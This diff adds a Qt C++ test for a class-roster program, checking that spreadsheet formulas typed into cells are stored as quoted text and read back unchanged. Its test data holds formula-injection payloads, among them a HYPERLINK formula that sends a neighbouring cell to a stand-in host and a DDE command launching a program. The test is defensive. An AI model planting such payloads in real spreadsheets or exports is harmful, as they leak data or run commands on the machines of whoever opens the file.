@@ -26,6 +26,8 @@ private slots:
     void recordsAPupilAndKeepsTheRest_data();
     void recordsAPupilAndKeepsTheRest();
     void twoPupilsInARowAreBothInTheFile();
+    void formulasGoIntoTheFileAsTextAndReadBack_data();
+    void formulasGoIntoTheFileAsTextAndReadBack();
     void twoCopiesRecordingAtOnceLoseNoPupil();
     void aFileAnotherCopyIsRecordingIntoIsLeftAlone_data();
     void aFileAnotherCopyIsRecordingIntoIsLeftAlone();
@@ -234,6 +236,80 @@ void TestClassRoster::twoPupilsInARowAreBothInTheFile()
     QCOMPARE(forBatch.pupils().at(1).record.School, u"Школа № 1"_s);
     QCOMPARE(forBatch.pupils().at(2).savedFile, QString());
     QCOMPARE(forBatch.pupils().at(2).answers, Answers {});
+}
+
+void TestClassRoster::formulasGoIntoTheFileAsTextAndReadBack_data()
+{
+    QTest::addColumn<QString>("column");
+    QTest::addColumn<QString>("typed");
+    QTest::addColumn<QByteArray>("cell");
+
+    QTest::newRow("a grade that is a sum goes in as text") << u"Grade"_s << u"=2+3"_s << QByteArray("\"'=2+3\"");
+    QTest::newRow("a link sending a neighbour cell away goes in as text")
+        << u"Grade"_s << u"=HYPERLINK(\"http://x.example/?\"&A2)"_s
+        << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2)\"");
+    QTest::newRow("a school beginning with a plus") << u"School"_s << u"+7 школа"_s
+                                                     << u"\"'+7 школа\""_s.toUtf8();
+    QTest::newRow("a teacher beginning with a minus") << u"Teacher"_s << u"-Петрова"_s
+                                                       << u"\"'-Петрова\""_s.toUtf8();
+    QTest::newRow("a director beginning with an at sign") << u"Director"_s << u"@SUM(1+1)"_s
+                                                           << QByteArray("\"'@SUM(1+1)\"");
+    QTest::newRow("an address beginning with a tab") << u"Address"_s << u"\tул. Мира"_s
+                                                      << u"\"'\tул. Мира\""_s.toUtf8();
+    QTest::newRow("a birth year beginning with a carriage return") << u"BirthYear"_s << u"\r2011"_s
+                                                                    << QByteArray("\"'\r2011\"");
+    QTest::newRow("a saved file's name beginning with an equals sign")
+        << u"File"_s << u"=cmd|' /C calc'!A0"_s << QByteArray("\"'=cmd|' /C calc'!A0\"");
+    QTest::newRow("an apostrophe typed before an equals sign gets one more and reads back")
+        << u"Grade"_s << u"'=1"_s << QByteArray("\"''=1\"");
+    QTest::newRow("an apostrophe before plain text stays as typed") << u"Grade"_s << u"'7"_s << QByteArray("'7");
+    QTest::newRow("a minus inside a grade is no formula") << u"Grade"_s << u"7-А"_s << u"7-А"_s.toUtf8();
+}
+
+// The cells the program writes are never a formula in a spreadsheet, and
+// what the teacher typed reads back; the teacher's own cells stay as they were.
+void TestClassRoster::formulasGoIntoTheFileAsTextAndReadBack()
+{
+    QFETCH(QString, column);
+    QFETCH(QString, typed);
+    QFETCH(QByteArray, cell);
+    ClassFolder folder;
+    const QByteArray teachers = utf8(u"Surname;FirstName;Patronymic;Sex;Примечание\nИванова;Анна;Сергеевна;жен;=1+1"_s);
+    QVERIFY(TestFiles::writeAll(folder.path, teachers + "\n"));
+    ClassRoster roster = ClassRoster::open(folder.path);
+    StudentRecord fields = used(roster, 0);
+    QString savedFile = u"anna.doc"_s;
+    const std::pair<QString, QString StudentRecord::*> columns[] = {
+        {u"School"_s, &StudentRecord::School},     {u"Teacher"_s, &StudentRecord::Teacher},
+        {u"Director"_s, &StudentRecord::Director}, {u"Grade"_s, &StudentRecord::Grade},
+        {u"BirthYear"_s, &StudentRecord::BirthYear}, {u"Address"_s, &StudentRecord::Address}};
+    for (const auto &[name, field] : columns) {
+        if (name == column)
+            fields.*field = typed;
+    }
+    if (column == u"File"_s)
+        savedFile = typed;
+    const Result recorded =
+        roster.record(0, fields, answersFrom(annaAnswers), savedFile, ClassRoster::WhenChanged::Refuse);
+    QVERIFY2(recorded, qPrintable(recorded.errorText()));
+
+    const QByteArray bytes = TestFiles::readAll(folder.path);
+    const QList<QByteArray> lines = bytes.split('\n');
+    QVERIFY(lines.at(0).startsWith(teachers.split('\n').at(0) + ';'));
+    QVERIFY(lines.at(1).startsWith(teachers.split('\n').at(1) + ';'));
+    QVERIFY2(bytes.contains(';' + cell + ';') || bytes.contains(';' + cell + '\n'), bytes.constData());
+
+    const ClassFile file = ClassFile::read(folder.path, ClassFile::Columns::NamesAtLeast);
+    QVERIFY(file.status());
+    QCOMPARE(file.pupils().size(), 1);
+    const ClassPupil &pupil = file.pupils().first();
+    QString readBack = pupil.savedFile;
+    for (const auto &[name, field] : columns) {
+        if (name == column)
+            readBack = pupil.record.*field;
+    }
+    // The reader takes a line break in a quoted cell for "\n", whatever it was.
+    QCOMPARE(readBack, QString(typed).replace(u'\r', u'\n'));
 }
 
 // Two copies of the program, each recording every other pupil of one class
